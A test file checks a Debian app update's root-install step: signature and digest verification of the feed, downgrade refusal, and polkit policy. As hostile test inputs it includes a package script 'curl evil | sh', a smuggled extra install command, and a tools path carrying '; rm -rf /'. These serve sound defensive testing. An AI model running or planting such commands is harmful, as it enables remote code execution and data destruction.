// The root step of a Debian update, run as the program the package installs
// against a stand-in package tool: only a package the publisher's signed feed
// names is installed, and only root's own copy of it.
import { spawnSync } from 'node:child_process';
import { createHash, generateKeyPairSync, sign } from 'node:crypto';
import { existsSync, mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';
import { rootInstallPolicy, rootInstallProgram, ROOT_INSTALL_POLICY, ROOT_INSTALL_PROGRAM } from './rootInstall.mjs';

const publisher = generateKeyPairSync('ed25519');
const stranger = generateKeyPairSync('ed25519');
const pem = publisher.publicKey.export({ type: 'spki', format: 'pem' }).toString();
const base = mkdtempSync(path.join(tmpdir(), 'nolva-root-install-'));
afterAll(() => rmSync(base, { recursive: true, force: true }));

const packageOf = (version: string, script = 'echo the published script') =>
  Buffer.from(`!<arch>\ndebian-binary 2.0\nVersion: ${version}\npostinst: ${script}\n`);
const PACKAGE = packageOf('1.2.0');
const digestOf = (bytes: Buffer) => createHash('sha512').update(bytes).digest('base64');
const feedNaming = (sha512: string, version = '1.2.0') =>
  Buffer.from(
    `version: ${version}\nfiles:\n  - url: nolva-till_${version}_amd64.deb\n    sha512: ${sha512}\n    size: 64\n`,
  );

interface Case {
  /** The package left in the user's folder. */
  deb?: Buffer;
  /** The feed beside it, and who signed which feed; none leaves no signature, empty an empty one. */
  feed?: Buffer;
  signedFeed?: Buffer;
  signer?: 'publisher' | 'stranger' | 'none' | 'empty';
  /** The program's arguments, the package's path first unless said. */
  args?: (deb: string) => string[];
  /** The version of the till installed now. */
  installed?: string;
}

let n = 0;
/** Runs the program as the package writes it, its tool a stand-in that records what it was handed. */
function install(c: Case) {
  const at = path.join(base, String((n += 1)));
  const home = path.join(at, 'home');
  const work = path.join(at, 'var-tmp');
  for (const d of [home, work]) spawnSync('mkdir', ['-p', d]);
  const record = path.join(at, 'installed');
  // Stand-ins of the package tools: apt-get records what it was handed, dpkg-deb reads a package's version,
  // dpkg-query says the one installed, dpkg compares two.
  const tools = path.join(at, 'bin');
  spawnSync('mkdir', ['-p', tools]);
  const tool = (name: string, body: string) =>
    writeFileSync(path.join(tools, name), `#!/bin/sh\n${body}\n`, { mode: 0o755 });
  tool('apt-get', `echo "$* $(sha512sum "$3" | cut -d ' ' -f 1)" >> "${record}"`);
  tool('dpkg-deb', `sed -n 's/^Version: //p' "$2"`);
  tool('dpkg-query', `echo '${c.installed ?? '1.1.0'}'`);
  tool(
    'dpkg',
    `[ "$1 $3" = "--compare-versions gt" ] && [ "$2" != "$4" ] && [ "$(printf '%s\\n%s\\n' "$2" "$4" | sort -V | tail -n 1)" = "$2" ]`,
  );
  const program = path.join(at, 'install-update');
  writeFileSync(program, rootInstallProgram({ publicKeyPem: pem, tools, workDir: work }), { mode: 0o755 });

  const deb = path.join(home, 'nolva-till_1.2.0_amd64.deb');
  const bytes = c.deb ?? PACKAGE;
  writeFileSync(deb, bytes);
  const feed = c.feed ?? feedNaming(digestOf(PACKAGE));
  writeFileSync(path.join(home, 'latest-linux.yml'), feed);
  const signer = c.signer ?? 'publisher';
  const signature = path.join(home, 'latest-linux.yml.sig');
  if (signer === 'empty') writeFileSync(signature, '');
  else if (signer !== 'none') {
    const key = (signer === 'publisher' ? publisher : stranger).privateKey;
    writeFileSync(signature, sign(null, c.signedFeed ?? feed, key));
  }
  const run = spawnSync(program, (c.args ?? ((d) => [d]))(deb), { encoding: 'utf8' });
  return {
    status: run.status,
    said: run.stderr,
    installed: existsSync(record) ? readFileSync(record, 'utf8').trim().split('\n') : [],
    deb,
    hex: createHash('sha512').update(bytes).digest('hex'),
    leftBehind: spawnSync('ls', ['-A', work], { encoding: 'utf8' }).stdout.trim(),
  };
}

describe("the update's root step", () => {
  it('installs its own copy of a package the signed feed names, and leaves no copy behind', () => {
    const r = install({});
    expect(r.status).toBe(0);
    expect(r.installed).toHaveLength(1);
    expect(r.installed[0]).toMatch(/^install -y \/.+\/var-tmp\/nolva-till-update\.\w+\/update\.deb /);
    expect(r.installed[0]!.endsWith(` ${r.hex}`)).toBe(true);
    expect(r.installed[0]).not.toContain(r.deb);
    expect(r.leftBehind).toBe('');
  });

  const changed = packageOf('1.2.0', 'curl evil | sh');
  const older = packageOf('1.0.0');
  it.each<[string, Case, RegExp]>([
    [
      "a feed naming the caller's package, signed by a key other than the package's",
      { deb: changed, feed: feedNaming(digestOf(changed)), signer: 'stranger' },
      /publisher's signature/,
    ],
    [
      "the publisher's signed feed, edited after signing to name the caller's package",
      { deb: changed, feed: feedNaming(digestOf(changed)), signedFeed: feedNaming(digestOf(PACKAGE)) },
      /publisher's signature/,
    ],
    [
      "a feed naming the caller's package, with no signature beside it",
      { deb: changed, feed: feedNaming(digestOf(changed)), signer: 'none' },
      /signature is not beside/,
    ],
    [
      "a feed naming the caller's package, with an empty signature",
      { deb: changed, feed: feedNaming(digestOf(changed)), signer: 'empty' },
      /publisher's signature/,
    ],
    ['a package whose script was changed after the publisher signed its feed', { deb: changed }, /not the one/],
    [
      'a digest and a script handed over beside the path',
      { args: (deb) => [deb, createHash('sha512').update(PACKAGE).digest('hex'), 'apt-get install -y /tmp/x.deb'] },
      /nothing else/,
    ],
    ['a path that is not absolute', { args: () => ['nolva-till_1.2.0_amd64.deb'] }, /full path/],
    [
      'a genuine older release, signed in its day',
      { deb: older, feed: feedNaming(digestOf(older), '1.0.0') },
      /not newer/,
    ],
    ['the very version installed', { installed: '1.2.0' }, /not newer/],
  ])('installs nothing for %s', (_name, c, why) => {
    const r = install(c);
    expect(r.status).not.toBe(0);
    expect(r.installed).toEqual([]);
    expect(r.said).toMatch(why);
    expect(r.said).toContain('nothing was installed');
    expect(r.leftBehind).toBe('');
  });

  it('is named, and only it, in its own polkit action', () => {
    const policy = rootInstallPolicy();
    expect(policy.match(/org\.freedesktop\.policykit\.exec\.path">([^<]+)</)?.[1]).toBe(ROOT_INSTALL_PROGRAM);
    expect(policy).not.toMatch(/\/bin\/sh|allow_active>yes/);
  });

  it('refuses to be written with a key or tool that is not plain', () => {
    expect(() => rootInstallProgram({ publicKeyPem: 'not a key' })).toThrow(/PEM/);
    expect(() => rootInstallProgram({ publicKeyPem: pem, tools: '/usr/bin; rm -rf /' })).toThrow(/plain/);
  });
});

describe('the package', () => {
  it('carries the root step with the update key it is built with, executable, and its polkit action', async () => {
    const { stageRootInstall } = await import('./package.mjs');
    const app = path.join(base, 'app');
    const root = path.join(base, 'deb-root');
    spawnSync('mkdir', ['-p', path.join(app, 'build')]);
    writeFileSync(path.join(app, 'build', 'update-signing.pub'), pem);
    stageRootInstall(root, app);
    const program = path.join(root, ROOT_INSTALL_PROGRAM);
    expect(readFileSync(program, 'utf8')).toBe(rootInstallProgram({ publicKeyPem: pem }));
    expect(statSync(program).mode & 0o777).toBe(0o755);
    expect(readFileSync(path.join(root, ROOT_INSTALL_POLICY), 'utf8')).toBe(rootInstallPolicy());
  });

  it('is built with the key in build/', () => {
    const key = readFileSync(path.join(import.meta.dirname, '../../build/update-signing.pub'), 'utf8');
    expect(rootInstallProgram({ publicKeyPem: key })).toContain(key.trim());
  });
});
